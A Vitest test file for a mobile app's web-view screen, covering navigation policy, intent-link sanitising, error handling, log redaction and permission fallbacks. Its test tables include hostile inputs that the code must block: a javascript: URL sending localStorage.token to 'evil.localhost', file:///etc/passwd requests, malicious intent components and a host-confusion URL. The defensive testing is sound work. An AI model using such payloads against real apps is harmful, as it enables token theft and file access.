/*
 * Drives a mounted screen through a fake web view and checks what each page callback leads to:
 * loads in the same view, hand-offs to other apps, log lines, saved URLs and display state. Each
 * test mounts its own harness into the shared variable h, fires one or more page events through
 * h.webView, and reads the results back from the controller, launcher, views, preferences or logs.
 * Events fired without a promise need h.settle() before their asynchronous results can be read.
 * Navigation and window requests answer with a promise, so those tests check the decision first
 * and the side effects after it.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { WebResourceError, WebResourceRequest } from '../../../src/platform/web_view.js';
import { LastUrlStore } from '../../../src/services/last_url_store.js';
import { deferred } from '../../fakes/web_view.js';
import { BASE, DASHBOARD, LOGIN, mountScreen, type ScreenHarness } from './screen_harness.js';
import { onGeolocationPrompt, onPermissionRequest, requestStartupPermissions } from './stubs/page_permissions.js';

// Vitest hoists these calls above the imports. The factories import the same stub modules that
// this file imports by name, so a mock such as requestStartupPermissions is the very function the
// screen calls, and its recorded calls can be checked here.
vi.mock('../../../src/screens/webview_screen/javascript_handlers.js', () => import('./stubs/javascript_handlers.js'));
vi.mock('../../../src/screens/webview_screen/page_permissions.js', () => import('./stubs/page_permissions.js'));
vi.mock('../../../src/screens/webview_screen/geolocation_shim.js', () => import('./stubs/geolocation_shim.js'));

let h: ScreenHarness;
beforeEach(() => {
  // The fake clock has to be in place before mountScreen, because the screen starts its first-load
  // timer while mounting and vi.getTimerCount() counts fake timers only.
  vi.useFakeTimers();
});
// The screen is disposed while the fake clock is still installed, so its timers are cleared on the
// clock that made them. Restoring puts a spied LastUrlStore.save back, and clearing empties the
// call records of the shared stubs, without which counts such as toHaveBeenCalledTimes(2) would
// include calls from earlier tests.
afterEach(() => {
  h?.dispose();
  vi.useRealTimers();
  vi.restoreAllMocks();
  vi.clearAllMocks();
});

describe('load stop', () => {
  it('runs its steps in order: timer, progress, save, flags, permissions, credential sync, then not-found', async () => {
    h = await mountScreen();
    const order: string[] = [];
    const screen = h.screen();
    // The void throws away the number that push returns, so the replacement resolves to undefined
    // as a save does.
    const save = vi.spyOn(LastUrlStore, 'save').mockImplementation(async (url) => void order.push(`save ${url}`));
    requestStartupPermissions.mockImplementationOnce(async () => void order.push('permissions'));
    // An open promise holds the credential sync in the middle, which lets the test look at the
    // state before the step that follows it.
    const sync = deferred<string | null>();
    h.webView.controller.evaluateResult = () => {
      // The flag is read at the moment the sync script runs. The text "flags written: true" in the
      // expected order therefore proves that the display state was updated before the sync began,
      // not merely by the end.
      order.push(`sync (flags written: ${screen.displayState.firstLoadDone})`);
      return sync.promise;
    };
    // A value other than 0 comes first, so that the 0 expected below can only come from the load
    // stop.
    h.webView.progress(40);
    h.webView.controller.url = 'https://app.vantrel.test/404';
    // The promise is deliberately not awaited yet. The next two checks run in the same turn, so
    // cancelling the timer and resetting the progress must happen before the load stop first waits
    // for anything.
    const stopped = h.webView.loadStop();
    expect(vi.getTimerCount()).toBe(0);
    expect(h.views.progressValues.at(-1)).toBe(0);
    await h.settle();
    expect(order).toEqual(['save https://app.vantrel.test/404', 'permissions', 'sync (flags written: true)']);
    // The not-found fallback waits for the sync.
    expect(h.webView.controller.loads).toEqual([]);
    sync.resolve(null);
    await stopped;
    // The path /404 counts as a not-found page, and with no token set the fallback is the login
    // page.
    expect(h.webView.controller.loads).toEqual([LOGIN]);
    expect(save).toHaveBeenCalledTimes(1);
  });

  // A load stop without a URL still ends the first load: firstLoadDone becomes true although the
  // save and the not-found check are skipped.
  it('without a URL saves nothing and looks for no not-found page', async () => {
    h = await mountScreen();
    const save = vi.spyOn(LastUrlStore, 'save');
    await h.webView.loadStop(null);
    expect(save).not.toHaveBeenCalled();
    expect(h.screen().displayState.firstLoadDone).toBe(true);
    expect(h.webView.controller.loads).toEqual([]);
  });

  // Here the real LastUrlStore runs, so this test also fixes the preference key. Renaming the key
  // would lose the page stored by an installed app.
  it('stores the last page through the preferences', async () => {
    h = await mountScreen();
    await h.webView.loadStop('https://app.vantrel.test/visits');
    await h.settle();
    expect(h.preferences.values.get('vantrel_last_url')).toBe('https://app.vantrel.test/visits');
  });

  // Two stops give two calls, so the load stop does no filtering of its own. Asking the user just
  // once is left to the permission module, which is a stub here.
  it('asks for the start-up permissions on every stop; the guard is theirs', async () => {
    h = await mountScreen();
    await h.webView.loadStop();
    await h.webView.loadStop();
    expect(requestStartupPermissions).toHaveBeenCalledTimes(2);
    expect(requestStartupPermissions).toHaveBeenCalledWith(h.screen());
  });
});

describe('progress', () => {
  // The first 0 in the expected list is there before any progress event, and the last one comes
  // from the load stop. Between them 1, 99 and 100 percent become 0.01, 0.99 and 1.
  it('forwards percent as a fraction and resets to 0 at each load stop', async () => {
    h = await mountScreen();
    h.webView.progress(1);
    h.webView.progress(99);
    h.webView.progress(100);
    await h.webView.loadStop();
    expect(h.views.progressValues).toEqual([0, 0.01, 0.99, 1, 0]);
  });

  // 250 is clamped to 1 and -5 to 0, while NaN adds no entry at all. That leaves the initial 0
  // followed by two values, not three.
  it('keeps bad values from a host inside 0..1 and drops non-numbers', async () => {
    h = await mountScreen();
    h.webView.progress(250);
    h.webView.progress(Number.NaN);
    h.webView.progress(-5);
    expect(h.views.progressValues).toEqual([0, 1, 0]);
  });
});

describe('HTTP errors', () => {
  // Three outcomes are told apart for the main frame: 401, 403 and 404 load the fallback page, 500
  // to 599 show an error with the status in it, and other codes such as 400 or 410 do nothing. The
  // same codes in a sub-frame, or a missing status, must leave the page alone, or a broken
  // embedded resource would throw the user off a working page.
  it.each([
    { status: 401, mainFrame: true, loads: [LOGIN], error: null },
    { status: 403, mainFrame: true, loads: [LOGIN], error: null },
    { status: 404, mainFrame: true, loads: [LOGIN], error: null },
    { status: 500, mainFrame: true, loads: [], error: 'Server error (500). Please try again.' },
    { status: 503, mainFrame: true, loads: [], error: 'Server error (503). Please try again.' },
    { status: 599, mainFrame: true, loads: [], error: 'Server error (599). Please try again.' },
    { status: 400, mainFrame: true, loads: [], error: null },
    { status: 410, mainFrame: true, loads: [], error: null },
    { status: 404, mainFrame: false, loads: [], error: null },
    { status: 503, mainFrame: false, loads: [], error: null },
    { status: null, mainFrame: true, loads: [], error: null },
  ])('status $status, main frame $mainFrame', async ({ status, mainFrame, loads, error }) => {
    h = await mountScreen();
    h.webView.httpError(status, mainFrame);
    await h.settle();
    expect(h.webView.controller.loads).toEqual(loads);
    const { hasError, errorMessage } = h.screen().displayState;
    // The message counts only while hasError is set, so null in the table means that no error is
    // shown.
    expect(hasError ? errorMessage : null).toBe(error);
  });

  it('sends a logged-in user to the dashboard', async () => {
    h = await mountScreen();
    // A page token alone is enough to change the fallback from the login page to the dashboard.
    h.screen().authToken = 'tok';
    h.webView.httpError(403);
    await h.settle();
    expect(h.webView.controller.loads).toEqual([DASHBOARD]);
  });
});

describe('load errors', () => {
  const main: WebResourceRequest = { url: BASE, isForMainFrame: true };
  // Only a failure that is marked as main-frame and was not cancelled is shown. A missing frame
  // flag counts as not main-frame, and a description of nothing but blanks is replaced by the
  // general text, so the user does not face an empty error.
  it.each<{ name: string; request: WebResourceRequest; error: WebResourceError; shown: string | null }>([
    { name: 'a main-frame failure', request: main, error: { type: 'hostLookup', description: 'net::ERR_NAME_NOT_RESOLVED' }, shown: 'net::ERR_NAME_NOT_RESOLVED' },
    { name: 'an empty description', request: main, error: { type: 'unknown', description: '' }, shown: 'Unable to load the page.' },
    { name: 'a blank description', request: main, error: { type: 'timeout', description: '  ' }, shown: 'Unable to load the page.' },
    { name: 'a cancelled load', request: main, error: { type: 'cancelled', description: 'net::ERR_ABORTED' }, shown: null },
    { name: 'a sub-frame failure', request: { url: BASE, isForMainFrame: false }, error: { type: 'connect', description: 'refused' }, shown: null },
    { name: 'a request without frame flag', request: { url: BASE }, error: { type: 'connect', description: 'refused' }, shown: null },
  ])('$name', async ({ request, error, shown }) => {
    h = await mountScreen();
    h.webView.loadError(request, error);
    await h.settle();
    const status = h.views.lastTree.screen!.status;
    expect(status ? status.message : null).toBe(shown);
    // An ignored error leaves the screen loading, since the page itself may still arrive; a shown
    // error ends the loading state.
    expect(h.screen().displayState.loading).toBe(shown === null);
    // A failed first load has no load stop: the start-up permissions must not wait for one.
    expect(requestStartupPermissions).toHaveBeenCalledTimes(shown === null ? 0 : 1);
  });
});

describe('visited history', () => {
  // Route changes inside a single-page app bring no load stop, so this callback has to do the
  // saving, the not-found check and the credential sync itself.
  it('saves the page, follows a not-found route and syncs the credentials', async () => {
    h = await mountScreen();
    h.webView.historyUpdate('https://app.vantrel.test/not-found');
    await h.settle();
    expect(h.preferences.values.get('vantrel_last_url')).toBe('https://app.vantrel.test/not-found');
    expect(h.webView.controller.loads).toEqual([LOGIN]);
    expect(h.webView.controller.calls).toContain('evaluateJavascript');
  });

  it('without a URL does nothing', async () => {
    h = await mountScreen();
    const save = vi.spyOn(LastUrlStore, 'save');
    h.webView.historyUpdate(null);
    await h.settle();
    expect(save).not.toHaveBeenCalled();
    // An empty call list also rules out the credential sync, which would show up as
    // evaluateJavascript.
    expect(h.webView.controller.calls).toEqual([]);
  });
});

describe('navigation policy', () => {
  const schemes = ['tel:+15551234', 'mailto:a@b.example', 'sms:123', 'geo:1,2', 'maps:q=x', 'whatsapp://send?phone=1', 'intent://scan#Intent;end', 'upi://pay?pa=x'];
  // Each row gives the request, the decision for the web view and what was handed to the launcher.
  // The eight schemes are spread over three frame and tap combinations, and just the first
  // launches. The expected value goes through new URL(url).href because the launcher receives the
  // parsed form. The scheme decides before the host: tel:app.vantrel.test is a phone link although
  // it contains the app's host, and http on that host counts as foreign. A URL that cannot be
  // parsed is cancelled and launched nowhere.
  it.each([
    // links of other apps: only a tap in the top document hands them on
    ...schemes.map((url) => ({ url, mainFrame: true, gesture: true, decision: 'cancel', launched: [new URL(url).href] })),
    ...schemes.map((url) => ({ url, mainFrame: true, gesture: false, decision: 'cancel', launched: [] })),
    ...schemes.map((url) => ({ url, mainFrame: false, gesture: true, decision: 'cancel', launched: [] })),
    { url: 'tel:*%2306%23', mainFrame: false, gesture: false, decision: 'cancel', launched: [] },
    { url: 'https://app.vantrel.test/tel:123', mainFrame: true, gesture: false, decision: 'allow', launched: [] },
    { url: 'tel:app.vantrel.test', mainFrame: true, gesture: true, decision: 'cancel', launched: ['tel:app.vantrel.test'] },
    // foreign web pages open outside from the top document, tap or not; from a frame only on a tap in it
    { url: 'https://elsewhere.example/page', mainFrame: true, gesture: false, decision: 'cancel', launched: ['https://elsewhere.example/page'] },
    { url: 'https://elsewhere.example/frame', mainFrame: false, gesture: false, decision: 'cancel', launched: [] },
    { url: 'https://elsewhere.example/frame', mainFrame: false, gesture: true, decision: 'cancel', launched: ['https://elsewhere.example/frame'] },
    { url: 'https://app.vantrel.test/visits', mainFrame: true, gesture: false, decision: 'allow', launched: [] },
    { url: 'https://maps.vantrel.test/embed', mainFrame: false, gesture: false, decision: 'allow', launched: [] },
    { url: 'http://app.vantrel.test/', mainFrame: true, gesture: false, decision: 'cancel', launched: ['http://app.vantrel.test/'] },
    { url: 'about:blank', mainFrame: false, gesture: false, decision: 'allow', launched: [] },
    { url: 'data:text/html,hi', mainFrame: true, gesture: false, decision: 'allow', launched: [] },
    // The browser reads the backslash as the end of the authority: the host is the foreign one.
    { url: 'https://user@elsewhere.example\\@app.vantrel.test/', mainFrame: true, gesture: false, decision: 'cancel', launched: ['https://user@elsewhere.example/@app.vantrel.test/'] },
    { url: 'https://exa mple.com/', mainFrame: true, gesture: false, decision: 'cancel', launched: [] },
    { url: 'http://[::1', mainFrame: true, gesture: false, decision: 'cancel', launched: [] },
    { url: null, mainFrame: true, gesture: false, decision: 'allow', launched: [] },
  ])('$url (main frame $mainFrame, tap $gesture) -> $decision', async ({ url, mainFrame, gesture, decision, launched }) => {
    h = await mountScreen();
    await expect(h.webView.navigate(url, mainFrame, gesture)).resolves.toBe(decision);
    // Comparing the whole list makes a second launch of the same link fail too, not just a wrong
    // one.
    expect(h.launcher.launched).toEqual(launched);
  });

  // The line names the scheme and where the request came from, but not the number, because a link
  // may carry personal data.
  it('logs a refused hand-off once, without the URI', async () => {
    h = await mountScreen();
    await h.webView.navigate('tel:+19005550100', false, false);
    expect(h.logs).toEqual(['Navigation refused: tel: URL from a frame']);
  });

  // The last argument overrules the other two: although the request targets the top document and
  // reports a tap, being started by a frame is enough to refuse it.
  it('a navigation of the top document that a frame started hands on nothing, even with a tap', async () => {
    h = await mountScreen();
    await expect(h.webView.navigate('tel:+19005550100', true, true, { startedByFrame: true })).resolves.toBe('cancel');
    expect(h.launcher.launched).toEqual([]);
    expect(h.logs).toEqual(['Navigation refused: tel: URL from a frame']);
  });

  it.each([
    { label: 'a frame polling the top', mainFrame: true, extra: { startedByFrame: true, frame: 'top' }, line: 'Navigation refused: tel: URL from a frame' },
    { label: 'a frame of the scheme', mainFrame: false, extra: { frame: 'f1' }, line: 'Navigation refused: tel: URL from a frame' },
    { label: 'the page without a tap', mainFrame: true, extra: {}, line: 'Navigation refused: tel: URL from the page without a tap' },
  ])('a refusal asked for in a loop is told its first three times, then at its 10th and 100th: $label', async ({ mainFrame, extra, line }) => {
    h = await mountScreen();
    // 150 refusals produce five lines: numbers 1, 2 and 3 in plain form, then 10 and 100 with
    // their count. Without this limit a page asking in a loop could flood the log.
    for (let i = 0; i < 150; i++) await h.webView.navigate('tel:151', mainFrame, false, extra);
    expect(h.logs).toEqual([line, line, line, `${line} (10 times)`, `${line} (100 times)`]);
    // another scheme is a refusal of its own
    await h.webView.navigate('sms:151', mainFrame, false, extra);
    // The sms: line carries no count, which shows that its counter started at one despite the 150
    // tel: refusals before it.
    expect(h.logs.at(-1)).toBe(line.replace('tel:', 'sms:'));
    // the next document starts counting again
    h.webView.loadStart();
    // Had the counter gone on, this would be tel: refusal 151 and would stay silent. The plain
    // line proves that loadStart cleared it.
    await h.webView.navigate('tel:151', mainFrame, false, extra);
    expect(h.logs.at(-1)).toBe(line);
    expect(h.launcher.launched).toEqual([]);
  });

  // Foreign pages are counted per frame: of four requests, the first from f1 and the first from f2
  // are logged, and the two repeats from f1 are not. The later tel: request from f1 still gets its
  // line, as it is a refusal of another scheme.
  it('a frame asking again and again for foreign pages is logged once per frame', async () => {
    h = await mountScreen();
    for (const frame of ['f1', 'f1', 'f2', 'f1']) await h.webView.navigate('https://elsewhere.example/ad', false, false, { frame });
    await h.webView.navigate('tel:1', false, false, { frame: 'f1' });
    expect(h.logs).toEqual(['Navigation refused: https: URL from a frame', 'Navigation refused: https: URL from a frame', 'Navigation refused: tel: URL from a frame']);
    expect(h.launcher.launched).toEqual([]);
  });

  // An intent link may name the exact component to start, so the parts that do this are cut out
  // and the rest is kept in order. In the SEL case action=b goes as well, because it stands behind
  // the marker, while the closing end stays. Keys are compared after percent-decoding, so
  // %63omponent is removed just like component.
  it.each([
    {
      label: 'component, selector and a script fallback are removed',
      url: 'intent://scan/#Intent;scheme=zxing;package=com.example;component=com.example/.Secret;S.browser_fallback_url=javascript%3Aalert(1);end',
      launched: 'intent://scan/#Intent;scheme=zxing;package=com.example;end',
    },
    {
      label: 'a web fallback stays',
      url: 'intent://scan/#Intent;scheme=zxing;S.browser_fallback_url=https%3A%2F%2Fexample.com%2Fapp;end',
      launched: 'intent://scan/#Intent;scheme=zxing;S.browser_fallback_url=https%3A%2F%2Fexample.com%2Fapp;end',
    },
    {
      label: 'everything after SEL is the selector and goes',
      url: 'intent://x/#Intent;scheme=a;SEL;component=com.evil/.X;action=b;end',
      launched: 'intent://x/#Intent;scheme=a;end',
    },
    {
      label: 'an encoded key is judged decoded',
      url: 'intent://x/#Intent;scheme=a;%63omponent=com.evil/.X;S.browser%5Ffallback%5Furl=file%3A%2F%2F%2Fetc%2Fpasswd;end',
      launched: 'intent://x/#Intent;scheme=a;end',
    },
    { label: 'an intent without parameters goes as it is', url: 'intent://scan/', launched: 'intent://scan/' },
  ])('intent: $label', async ({ url, launched }) => {
    h = await mountScreen();
    // The decision is cancel even when the launch succeeds, because the web view must not try to
    // load the link itself.
    await expect(h.webView.navigate(url, true, true)).resolves.toBe('cancel');
    expect(h.launcher.launched).toEqual([launched]);
  });

  // The path has two million characters. The launcher must get the URL uncut, and the decision
  // must not depend on its length.
  it('decides an enormous foreign URL like any other', async () => {
    h = await mountScreen();
    const huge = `https://elsewhere.example/${'a'.repeat(2_000_000)}`;
    await expect(h.webView.navigate(huge)).resolves.toBe('cancel');
    expect(h.launcher.launched).toEqual([huge]);
  });

  // A launcher can fail in two ways, by an error or by answering false, and each has its own log
  // text. In the error case the tel:123 inside the message is replaced by "a tel: URI", so the
  // number does not reach the log that way either.
  it.each([
    { answer: new Error('no handler for tel:123'), log: 'Failed to launch a tel: URI: no handler for a tel: URI' },
    { answer: false, log: 'Failed to launch a tel: URI: no application took it' },
  ])('a failed launch is logged and the navigation is still cancelled ($log)', async ({ answer, log }) => {
    h = await mountScreen();
    h.launcher.answer = () => answer;
    await expect(h.webView.navigate('tel:123', true, true)).resolves.toBe('cancel');
    expect(h.logs).toEqual([log]);
  });
});

describe('a failed launch of a web page', () => {
  it('names its scheme and host only, in the error too', async () => {
    h = await mountScreen();
    const uri = 'https://phish.example/login?token=tok-SECRET-123';
    h.launcher.answer = () => new Error(`Command failed: xdg-open ${uri}`);
    await expect(h.webView.navigate(uri, true, false)).resolves.toBe('cancel');
    expect(h.logs).toEqual(['Failed to launch https://phish.example: Command failed: xdg-open https://phish.example']);
  });
});

describe('window creation', () => {
  const top = { isForMainFrame: true, hasGesture: true };
  // A page of the app loads in the existing view and a foreign web page goes outside, both without
  // any frame or tap information. A link for another app needs both flags: either one alone, as in
  // the mailto: and tel: rows, launches nothing.
  it.each([
    { url: 'https://app.vantrel.test/report', source: {}, loads: ['https://app.vantrel.test/report'], launched: [] },
    { url: 'https://elsewhere.example/ad', source: {}, loads: [], launched: ['https://elsewhere.example/ad'] },
    { url: 'mailto:x@y.example', source: top, loads: [], launched: ['mailto:x@y.example'] },
    // another app only from a tap in the top document
    { url: 'mailto:x@y.example', source: { isForMainFrame: true }, loads: [], launched: [] },
    { url: 'tel:+19005550100', source: { hasGesture: true }, loads: [], launched: [] },
    // never anything but a web page in the app's own page, whoever asks
    ...["javascript:fetch('//evil.localhost/?t='+localStorage.token)", 'data:text/html,<h1>Session expired</h1>', 'blob:https://app.vantrel.test/1c1e', 'file:///etc/passwd', 'about:srcdoc', 'filesystem:https://app.vantrel.test/temporary/x', 'vantrel-custom://x'].map(
      (url) => ({ url, source: top, loads: [], launched: [] }),
    ),
    { url: null, source: top, loads: [], launched: [] },
    { url: '', source: top, loads: [], launched: [] },
    { url: 'https://exa mple.com/', source: top, loads: [], launched: [] },
  ])('$url $source: never a second window', async ({ url, source, loads, launched }) => {
    h = await mountScreen();
    // False tells the host that no window was made, whatever happened to the URL.
    await expect(h.webView.createWindow(url, source)).resolves.toBe(false);
    expect(h.webView.controller.loads).toEqual(loads);
    expect(h.launcher.launched).toEqual(launched);
  });

  // The load error must not escape through the answer to the host: the promise still resolves to
  // false and the failure ends up as a log line.
  it('a failed load in the same view is logged, and no window is reported', async () => {
    h = await mountScreen();
    h.webView.controller.loadError = new Error('crashed');
    await expect(h.webView.createWindow('https://app.vantrel.test/x')).resolves.toBe(false);
    expect(h.logs).toEqual(['Page step failed: crashed']);
  });
});

describe('page permission requests', () => {
  it('are answered by the permission module for this screen', async () => {
    h = await mountScreen();
    // Without "as const" the array would be typed string[] and would not fit the resource type of
    // a permission request.
    const request = { origin: 'https://app.vantrel.test', resources: ['camera' as const] };
    await expect(h.webView.permissionRequest(request)).resolves.toEqual({ resources: ['camera'], action: 'grant' });
    await expect(h.webView.geolocationPrompt('https://app.vantrel.test')).resolves.toMatchObject({ allow: true });
    expect(onPermissionRequest).toHaveBeenCalledWith(h.screen(), request);
    expect(onGeolocationPrompt).toHaveBeenCalledWith(h.screen(), 'https://app.vantrel.test');
  });

  // A failing answer must still reach the page as a refusal, or its request would stay open. The
  // denial lists the same resources that were asked for, and retain is false so that one broken
  // dialog does not become a lasting answer for the origin. The rejections hold for one call each,
  // so later tests get the usual stub answers.
  it('are refused when the answer fails', async () => {
    h = await mountScreen();
    onPermissionRequest.mockRejectedValueOnce(new Error('dialog broke'));
    onGeolocationPrompt.mockRejectedValueOnce(new Error('dialog broke'));
    const request = { origin: 'https://app.vantrel.test', resources: ['microphone' as const] };
    await expect(h.webView.permissionRequest(request)).resolves.toEqual({ resources: ['microphone'], action: 'deny' });
    await expect(h.webView.geolocationPrompt('https://app.vantrel.test')).resolves.toEqual({
      origin: 'https://app.vantrel.test',
      allow: false,
      retain: false,
    });
  });
});
